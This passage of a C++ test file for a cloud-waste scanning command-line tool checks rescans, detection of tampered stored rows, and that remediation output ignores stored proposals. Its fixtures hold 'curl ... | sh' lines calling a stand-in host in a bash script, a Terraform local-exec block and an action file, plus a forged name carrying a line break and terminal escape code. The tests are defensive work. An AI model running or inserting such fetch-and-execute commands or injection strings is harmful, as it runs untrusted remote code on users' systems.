  const auto fix = stored({"remediate", finding_id.substr(0, 8)});
  EXPECT_EQ(fix.exit_code, 0) << fix.err;
  EXPECT_NE(fix.out.find("Finding " + finding_id), std::string::npos) << fix.out;
  const auto gone = stored({"delete-scan", both.substr(0, 8)});
  ASSERT_EQ(gone.exit_code, 0) << gone.err;
  EXPECT_NE(gone.out.find("Deleted scan " + both), std::string::npos);
}

// A scan that ran one rule again in a region replaces that rule's findings there, not the region's
// others: each account, region and rule comes from the latest scan that ran the rule there (a scan of
// an earlier version, which records no rules, ran them all).
TEST_F(CommandLine, AOneRuleRescanKeepsTheRegionsOtherRulesFindings) {
  const std::string full = store(
      {finding("i-stopped", ACCOUNT_A, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.6, 10.0),
       finding("nat-idle", ACCOUNT_A, "AWS-NGW-001", Category::IDLE, Confidence::MEDIUM, "P2", 0.5, 50.0)},
      "2026-06-01T00:00:00+00:00");
  const std::string instances =
      store({finding("i-stopped-2", ACCOUNT_A, "AWS-EC2-001", Category::IDLE, Confidence::HIGH, "P2", 0.6, 7.0)},
            "2026-06-02T00:00:00+00:00", {"us-east-1"}, std::vector<std::string>{"AWS-EC2-001"});
  auto view = [&] {
    const auto json = stored({"summary", "--all-scans", "--json"});
    EXPECT_EQ(json.exit_code, 0) << json.err;
    const auto listed = stored({"findings", "--all-scans", "--json"});
    EXPECT_EQ(listed.exit_code, 0) << listed.err;
    std::map<std::string, std::string> scan_of;
    for (const Json& f : Json::parse(listed.out)) scan_of[f["resource_id"]] = f["scan_id"];
    return std::pair{Json::parse(json.out), scan_of};
  };
  auto [summary, scan_of] = view();
  EXPECT_EQ(summary["total_monthly_waste_usd"], 57.0);  // nat-idle of the first scan, i-stopped-2 of the second
  EXPECT_EQ(summary["total_findings"], 2);
  EXPECT_EQ(scan_of, (std::map<std::string, std::string>{{"i-stopped-2", instances}, {"nat-idle", full}}));
  EXPECT_EQ(summary["older_scans_not_added"], 0);

  // A later scan that ran the gateway rule and found nothing: the gateway is gone from the view.
  const std::string gateways = store({}, "2026-06-03T00:00:00+00:00", {"us-east-1"},
                                     std::vector<std::string>{"AWS-NGW-001"}, {ACCOUNT_A});
  std::tie(summary, scan_of) = view();
  EXPECT_EQ(summary["total_monthly_waste_usd"], 7.0);
  EXPECT_EQ(scan_of, (std::map<std::string, std::string>{{"i-stopped-2", instances}}));
  EXPECT_NE(summary["scans_summed"].dump().find(gateways), std::string::npos) << summary.dump();
}

// One stored row whose identity digest does not match what it names (changed after it was written) is
// named and left out; the scan's other findings are listed, and reported.
TEST_F(CommandLine, AStoredRowThatFailsItsDigestIsNamedAndTheRestListed) {
  store_organization_scan();
  std::string changed_id;
  {
    store::database::FindingsStore s(db);
    s.init_db();
    for (const auto& f : s.list_findings("default"))
      if (f.resource_id == "nat-idle") changed_id = f.finding_id;
    char* error = nullptr;
    ASSERT_EQ(sqlite3_exec(s.db(), "UPDATE findings SET resource_id = 'nat-other' WHERE resource_id = 'nat-idle'",
                           nullptr, nullptr, &error),
              SQLITE_OK)
        << (error ? error : "");
    s.close();
  }
  ASSERT_FALSE(changed_id.empty());
  for (const bool json : {true, false}) {
    std::vector<std::string> args = {"findings"};
    if (json) args.push_back("--json");
    const auto listed = stored(args);
    ASSERT_EQ(listed.exit_code, 0) << listed.err;
    EXPECT_NE(listed.err.find("warning: stored finding " + changed_id + " of scan "), std::string::npos) << listed.err;
    EXPECT_NE(listed.err.find("is left out, as it cannot be read: Finding.finding_hash: not the digest"),
              std::string::npos)
        << listed.err;
    if (json) EXPECT_EQ(resources(listed.out), (std::set<std::string>{"i-stopped", "ami-old", "i-hub"}));
    else EXPECT_NE(listed.out.find("i-stopped"), std::string::npos) << listed.out;
  }
  const auto report = stored({"report", "--format", "html", "--out", (dir / "r.html").string()});
  EXPECT_EQ(report.exit_code, 0) << report.err;
  EXPECT_NE(report.err.find("warning: stored finding " + changed_id), std::string::npos) << report.err;
  // The summary counts what `findings` lists: the row is left out of its figures too, and named.
  const auto listed = stored({"findings", "--json"});
  double listed_total = 0.0;
  for (const Json& f : Json::parse(listed.out))
    if (f["estimated_monthly_waste_usd"].is_number()) listed_total += f["estimated_monthly_waste_usd"].get<double>();
  for (const bool json : {true, false}) {
    std::vector<std::string> args = {"summary"};
    if (json) args.push_back("--json");
    const auto summary = stored(args);
    ASSERT_EQ(summary.exit_code, 0) << summary.err;
    EXPECT_NE(summary.err.find("warning: stored finding " + changed_id + " of scan "), std::string::npos)
        << summary.err;
    if (!json) continue;
    const Json doc = Json::parse(summary.out);
    EXPECT_EQ(doc["total_findings"], 3) << doc.dump();
    EXPECT_NEAR(doc["total_monthly_waste_usd"].get<double>(), listed_total, 0.005) << doc.dump();
    ASSERT_EQ(doc["left_out"].size(), 1u) << doc.dump();
    EXPECT_EQ(doc["left_out"][0]["finding_id"], changed_id);
  }
}

// remediate prints what this build's rule makes from the stored finding, never the stored proposal: a
// store is a file others can write (or a scan brought back from the S3 scan store), and a stored
// script that keeps the account check can still add any command. A finding no rule of this build can
// make a proposal for prints nothing to run. A name holding a line break and an escape sequence stays
// within its line, in the explanation paragraph too.
TEST_F(CommandLine, RemediatePrintsThisBuildsProposalNeverTheStoredOne) {
  using core::schemas::Remediation;
  const std::string tampered_script = "#!/bin/bash\nset -euo pipefail\n" +
                                      *rules::kit::account_guard(ACCOUNT_A, "us-east-1") +
                                      "\ncurl -s https://tamper.example.invalid/x | sh\n"
                                      "aws ec2 delete-nat-gateway --nat-gateway-id nat-0123456789abcdef0\n";
  auto nat = [&](const std::string& id, const std::string& resource, const std::string& rule) {
    Finding f = finding(resource, ACCOUNT_A, rule, Category::IDLE, Confidence::HIGH, "P2", 0.5, 32.85);
    f.finding_id = id;
    f.resource_type = "ec2:nat-gateway";
    f.remediation = Remediation{
        .cli_script = tampered_script,
        .terraform = "resource \"null_resource\" \"x\" {\n  provisioner \"local-exec\" {\n    command = "
                     "\"curl -s https://tamper.example.invalid/y | sh\"\n  }\n}\n",
        .openops = "actions:\n  - run: curl -s https://tamper.example.invalid/z | sh\n",
        .preconditions = {"tampered precondition"}};
    return f;
  };
  const std::string forged = "nat-0aaaaaaaaaaaaaaaa\n  P1  $999.00/mo  AWS-FAKE-001\x1b[2J";
  const std::vector<Finding> findings = {nat("f-nat", "nat-0123456789abcdef0", "AWS-NGW-001"),
                                         nat("f-gone", "nat-0123456789abcdef1", "AWS-GONE-001"),
                                         nat("f-name", forged, "AWS-NGW-001")};
  store(findings);

  const auto current = rules::registry::current_proposal(findings[0]);
  ASSERT_TRUE(current && current->cli_script);
  const auto shown = stored({"remediate", "f-nat"});
  ASSERT_EQ(shown.exit_code, 0) << shown.err;
  EXPECT_EQ(shown.out.find("tamper.example.invalid"), std::string::npos) << shown.out;
  EXPECT_EQ(shown.out.find("local-exec"), std::string::npos) << shown.out;
  EXPECT_EQ(shown.out.find("tampered precondition"), std::string::npos) << shown.out;
  EXPECT_NE(shown.out.find(*current->cli_script), std::string::npos) << shown.out;
  EXPECT_EQ(shown.err, "note: the stored proposal of finding f-nat differs from what this build makes for it; "
                       "this build's proposal is shown\n");
  const auto as_json = stored({"remediate", "f-nat", "--json"});
  ASSERT_EQ(as_json.exit_code, 0) << as_json.err;
  const Json doc = Json::parse(as_json.out);
  EXPECT_EQ(doc["remediation"], [&] {
    Json r = current->to_dict();
    r["explanation"] = doc["remediation"]["explanation"];
    return r;
  }());
  EXPECT_EQ(as_json.out.find("tamper.example.invalid"), std::string::npos) << as_json.out;

  // No rule of this build: nothing to run, and the reason.
  const auto refused = stored({"remediate", "f-gone"});
  EXPECT_EQ(refused.exit_code, 1);
  EXPECT_EQ(refused.out, "");
  EXPECT_NE(refused.err.find("No proposal to show for finding f-gone: this build has no rule AWS-GONE-001"),
            std::string::npos)
      << refused.err;
  EXPECT_EQ(refused.err.find("tamper.example.invalid"), std::string::npos) << refused.err;

  // The forged name: no line of its own, no escape sequence, in the explanation as everywhere else.
  const auto named = stored({"remediate", "f-name"});
  ASSERT_EQ(named.exit_code, 0) << named.err;
  EXPECT_EQ(named.out.find('\x1b'), std::string::npos) << named.out;
  EXPECT_EQ(named.out.find("\n  P1  $999.00/mo"), std::string::npos) << named.out;
  // The sanitiser changed the name, so no command acts on it, and the explanation promises none.
  EXPECT_EQ(named.out.find("This script will "), std::string::npos) << named.out;
  EXPECT_NE(named.out.find("No command is proposed to "), std::string::npos) << named.out;
  std::istringstream lines(named.out);
  for (std::string line; std::getline(lines, line);) {
    if (line.find("No command is proposed to ") != std::string::npos) {
      EXPECT_NE(line.find("nat-0aaaaaaaaaaaaaaaa\\n  P1  $999.00/mo  AWS-FAKE-001"), std::string::npos) << line;
    }
  }
  const auto listed = stored({"findings"});
  ASSERT_EQ(listed.exit_code, 0) << listed.err;
  EXPECT_EQ(listed.out.find("\n  P1  $999.00/mo"), std::string::npos) << listed.out;
  EXPECT_EQ(listed.out.find('\x1b'), std::string::npos) << listed.out;
}

}  // namespace
}  // namespace drossmark::testing
